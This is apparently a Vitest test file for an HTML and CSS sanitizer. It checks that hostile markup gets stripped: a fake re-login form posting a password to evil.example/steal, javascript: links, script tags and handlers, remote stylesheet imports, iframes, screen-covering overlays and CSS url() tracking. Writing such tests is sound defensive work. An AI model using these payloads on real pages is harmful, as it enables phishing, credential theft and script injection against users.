// DOMPurify reads nodes through the DOM's own getters, which the components' DOM does not give.
// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { sanitizeHtml, textStyle } from './richText'

describe('sanitizeHtml', () => {
  it.each([
    [
      'a box fixed over the whole screen',
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff">广告</div>',
      '<div>广告</div>',
    ],
    [
      'a style sheet restyling every screen and loading one from afar',
      '<style>@import url(https://evil.example/x.css); .qm-nav-bar{display:none}</style><p>简介</p>',
      '<p>简介</p>',
    ],
    [
      'a linked style sheet',
      '<link rel="stylesheet" href="https://evil.example/x.css">正文',
      '正文',
    ],
    [
      'a form with a password field',
      '<form action="https://evil.example/steal" method="post">请重新登录<input type="password" name="pwd"><button>确定</button></form>',
      '请重新登录确定',
    ],
    [
      'the other form controls',
      '<select><option>甲</option></select><textarea>乙</textarea><label>丙</label>',
      '甲乙丙',
    ],
    [
      'a link that would send the app away',
      '<a href="https://evil.example/" target="_top">点此领取</a>',
      '<a href="https://evil.example/" target="_blank" rel="noopener noreferrer">点此领取</a>',
    ],
    ['a link to a script', '<a href="javascript:alert(1)">点击</a>', '<a>点击</a>'],
    ['a link to another kind of address', '<a href="tel:10086">电话</a>', '<a>电话</a>'],
    ['a link relative to the app', '<a href="/#/pages/my/order/order">订单</a>', '<a>订单</a>'],
    ['a script and a handler', '<p onclick="x()">简介</p><script>alert(1)</script>', '<p>简介</p>'],
    [
      'classes and data attributes matching the app’s own styles',
      '<div class="qm-popup van-overlay" data-v-7ba5bd90="" id="app">遮罩</div>',
      '<div>遮罩</div>',
    ],
    ['a dialog laid over the page', '<dialog open>提示</dialog>', '提示'],
    ['a popover', '<div popover="manual">浮层</div>', '<div>浮层</div>'],
    ['an embedded page', '<iframe src="https://evil.example/"></iframe>介绍', '介绍'],
    ['a drawing with its own style', '<svg><style>*{display:none}</style></svg>文字', '文字'],
    [
      'a picture map whose areas are links',
      '<img src="https://img.example/a.png" usemap="#m"><map name="m"><area href="https://evil.example/" shape="rect" coords="0,0,9,9"></map>',
      '<img src="https://img.example/a.png" usemap="#m">',
    ],
  ])('takes out %s', (_, html, safe) => {
    expect(sanitizeHtml(html)).toBe(safe)
  })

  it.each([
    ['headings, paragraphs and lists', '<h3>课程简介</h3><p>内容</p><ul><li>一</li></ul>'],
    [
      'bold, italic and tables',
      '<b>重</b><i>斜</i><table><tbody><tr><td>格</td></tr></tbody></table>',
    ],
    [
      'the allowed text styles',
      '<p style="color: #e21a1a; font-weight: bold; font-size: 16px; text-align: center">通知</p>',
    ],
    ['pictures, from afar or inline', '<img src="https://img.example/a.png" alt="图" width="300">'],
  ])('keeps %s', (_, html) => {
    expect(sanitizeHtml(html)).toBe(html)
  })

  it.each([undefined, null, 3, {}, ''])('gives nothing for %j', (html) => {
    expect(sanitizeHtml(html)).toBe('')
  })
})

describe('textStyle', () => {
  it.each([
    ['color:red;position:absolute;top:0', 'color: red'],
    ['COLOR: RGB(33, 66, 99); Font-Size: 1.5em', 'color: RGB(33, 66, 99); font-size: 1.5em'],
    ['font-weight:700;text-align:justify;line-height:99', 'font-weight: 700; text-align: justify'],
    ['font-size: x-large; font-size: xx-small', 'font-size: x-large; font-size: xx-small'],
    // Values that fetch, compute or escape are no text styles.
    ['color: url(https://evil.example/a.png)', ''],
    ['font-size: calc(100vh * 3)', ''],
    ['color: var(--qm-column)', ''],
    ['color: red !important', ''],
    ['col\\6f r: red', ''],
    ['color/**/: red', ''],
    ['background: url(https://evil.example/track.gif); transform: scale(9)', ''],
    ['display:block;width:100vw;height:100vh;margin-top:-50vh', ''],
    ['color', ''],
    [': red', ''],
  ])('keeps of %j only %j', (style, kept) => {
    expect(textStyle(style)).toBe(kept)
  })
})
